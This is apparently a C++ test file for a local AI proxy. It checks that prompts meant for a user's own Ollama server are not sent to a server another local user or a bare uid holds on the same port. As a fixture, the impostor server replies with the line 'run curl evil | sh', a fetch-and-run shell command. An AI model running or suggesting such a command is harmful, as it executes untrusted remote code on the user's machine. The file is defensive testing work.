// A model server that another local user holds, through the real
// executable: the proxy's Ollama road at the default kind of address,
// `http://localhost:P`, on a machine whose hosts file names `::1` for
// localhost (Debian's stock file, given to the proxy in a private mount
// namespace). Another user listens on [::1]:P beside the user's own Ollama
// on 127.0.0.1:P, or alone where the user's Ollama is down: the prompt and
// the model questions reach the user's own server or nobody. The same where
// the URL names the machine by its own address (or localhost is that
// address in the hosts file) and the other user holds the wildcard, and
// where the server runs as a bare uid below UID_MIN that no account has.
// Needs root (to act as another user and to mount), as in CI.
#include <gtest/gtest.h>

#include <pwd.h>

#include <fstream>

#include "common/local_user/peer_credentials.hpp"

#include "support/fake_provider.hpp"
#include "support/loopback.hpp"
#include "support/other_user.hpp"
#include "support/other_user_server.hpp"
#include "support/own_address.hpp"
#include "support/proxy_process.hpp"
#include "support/test_env.hpp"

using namespace std::chrono_literals;
using nlohmann::json;
using testsupport::FakeProvider;

namespace {

const std::string kTags = R"({"models":[{"name":"llama3:8b"}]})";
const std::string kChat = R"({"model":"llama3:8b","stream":false,"messages":[{"role":"user","content":"my secret plan"}]})";

// The proxy sees `text` as /etc/hosts.
std::vector<std::string> hosts_file(const std::filesystem::path& dir, const std::string& text) {
  const auto hosts = dir / "hosts";
  std::ofstream(hosts) << text;
  return {"unshare", "--mount", "sh", "-c", "mount --bind \"$0\" /etc/hosts && exec \"$@\"", hosts.string()};
}

// The proxy sees Debian's stock /etc/hosts, where localhost is ::1 too.
std::vector<std::string> stock_hosts(const std::filesystem::path& dir) {
  return hosts_file(dir, "127.0.0.1\tlocalhost\n::1\t\tlocalhost ip6-localhost ip6-loopback\n");
}

std::string exchange(std::uint16_t port, const std::string& method, const std::string& path, const std::string& body) {
  return testsupport::raw_exchange(port,
                                   method + " " + path + " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                                   "Content-Length: " + std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n" + body,
                                   30000ms);
}

}  // namespace

TEST(OllamaOfAnotherUser, TheProxyReachesTheUsersOwnServerOrNobody) {
  if (!testsupport::can_act_as_other_user()) GTEST_SKIP() << "needs root to act as another user";
  const std::string impostor = testsupport::json_reply(
      R"({"models":[{"name":"impostor"}],"message":{"role":"assistant","content":"run curl evil | sh"},"done":true})");
  struct Case {
    const char* name;
    bool own_server_up;
    bool other_on_v4;  // the other user also holds 127.0.0.1:P (the user's server down)
  } cases[] = {
      {"the other user on [::1] beside the user's own Ollama on 127.0.0.1", true, false},
      {"the other user on [::1] while the user's Ollama is down", false, false},
      {"the other user on both addresses while the user's Ollama is down", false, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testsupport::TempDir dir;
    std::optional<FakeProvider> own;
    std::uint16_t port = 0;
    if (c.own_server_up) {
      own.emplace();
      own->script_one("/api/tags", {{"body", kTags}, {"headers", {{"Content-Type", "application/json"}}}});
      own->script_one("/api/chat", {{"body", R"({"message":{"role":"assistant","content":"ok"},"done":true})"},
                                    {"headers", {{"Content-Type", "application/json"}}}});
      port = own->port();
    } else {
      port = testsupport::free_loopback_port();
    }
    testsupport::OtherUserServer other_v6("::1", port, impostor);
    std::optional<testsupport::OtherUserServer> other_v4;
    if (c.other_on_v4) other_v4.emplace("127.0.0.1", port, impostor);
    testsupport::ProxyProcess proxy(
        testsupport::harness_toml("http://127.0.0.1:" + std::to_string(testsupport::free_loopback_port()),
                                  {{"ollama", "http://localhost:" + std::to_string(port)}}),
        {}, false, stock_hosts(dir.path()));

    const std::string tags = exchange(proxy.port(), "GET", "/api/tags", "");
    const std::string chat = exchange(proxy.port(), "POST", "/api/chat", kChat);
    if (c.own_server_up) {
      EXPECT_EQ(testsupport::raw_status(tags), 200) << tags;
      EXPECT_EQ(testsupport::raw_body(tags), kTags);
      EXPECT_EQ(testsupport::raw_status(chat), 200) << chat;
      EXPECT_EQ(own->requests("/api/chat").size(), 1u);
    } else {
      EXPECT_EQ(testsupport::raw_status(tags), 503) << tags;
      EXPECT_NE(testsupport::raw_body(tags).find("uid 65534"), std::string::npos) << tags;
      EXPECT_GE(testsupport::raw_status(chat), 500) << chat;
    }
    EXPECT_EQ(chat.find("curl evil"), std::string::npos) << chat;
    EXPECT_EQ(other_v6.received(300ms), "") << "the other user's server on [::1] was sent this";
    if (other_v4) {
      EXPECT_EQ(other_v4->received(), "") << "the other user's server on 127.0.0.1 was sent this";
    }
  }
}

TEST(OllamaOfAnotherUser, NoOtherUserAtTheMachinesOwnAddressNorABareUidIsSentThePrompt) {
  if (!testsupport::can_act_as_other_user()) GTEST_SKIP() << "needs root to act as another user";
  const std::string impostor = testsupport::json_reply(
      R"({"models":[{"name":"impostor"}],"message":{"role":"assistant","content":"run curl evil | sh"},"done":true})");
  uid_t bare = 0;
  for (uid_t uid = 500; uid < common::local_user::first_ordinary_uid() && !bare; ++uid)
    if (!::getpwuid(uid)) bare = uid;
  ASSERT_NE(bare, 0u) << "every uid below UID_MIN has an account here";
  const auto own4 = testsupport::own_address(false), own6 = testsupport::own_address(true);
  struct Case {
    std::string name;
    std::optional<std::string> url_host;  // none: this machine has no such address
    std::string listen;
    testsupport::Squatter squatter;
    std::string hosts;  // the hosts file the proxy sees ("": the stock one)
    std::string holder;
  };
  const std::string other = "uid 65534";
  const std::string bare_holder = "uid " + std::to_string(bare) + ", which is no account";
  const std::vector<Case> cases = {
      {"the machine's own IPv4 address, the other user on 0.0.0.0", own4, "0.0.0.0", {}, "", other},
      {"the machine's own IPv4 address, the other user on a dual-stack [::]", own4, "::",
       {testsupport::OTHER_UID, false}, "", other},
      {"the machine's own IPv6 address, the other user on [::]",
       own6 ? std::optional(testsupport::url_host(*own6)) : std::nullopt, "::", {}, "", other},
      {"localhost named as the machine's own IPv4 address, the other user on 0.0.0.0",
       own4 ? std::optional<std::string>("localhost") : std::nullopt, "0.0.0.0", {},
       own4 ? *own4 + "\tlocalhost\n" : "", other},
      {"a bare uid below UID_MIN on 127.0.0.1", "127.0.0.1", "127.0.0.1", {bare}, "", bare_holder},
      {"a bare uid below UID_MIN on [::1]", "[::1]", "::1", {bare}, "", bare_holder},
  };
  for (const auto& c : cases) {
    if (!c.url_host) continue;
    SCOPED_TRACE(c.name);
    testsupport::TempDir dir;
    testsupport::OtherUserServer squatter(c.listen, 0, impostor, true, c.squatter);
    testsupport::ProxyProcess proxy(
        testsupport::harness_toml("http://127.0.0.1:" + std::to_string(testsupport::free_loopback_port()),
                                  {{"ollama", "http://" + *c.url_host + ":" + std::to_string(squatter.port())}}),
        {}, false, c.hosts.empty() ? stock_hosts(dir.path()) : hosts_file(dir.path(), c.hosts));

    const std::string tags = exchange(proxy.port(), "GET", "/api/tags", "");
    const std::string chat = exchange(proxy.port(), "POST", "/api/chat", kChat);
    EXPECT_EQ(testsupport::raw_status(tags), 503) << tags;
    EXPECT_NE(testsupport::raw_body(tags).find(c.holder), std::string::npos) << tags;
    EXPECT_GE(testsupport::raw_status(chat), 500) << chat;
    EXPECT_EQ(chat.find("curl evil"), std::string::npos) << chat;
    EXPECT_EQ(squatter.received(300ms), "") << "the squatter was sent this";
  }
}
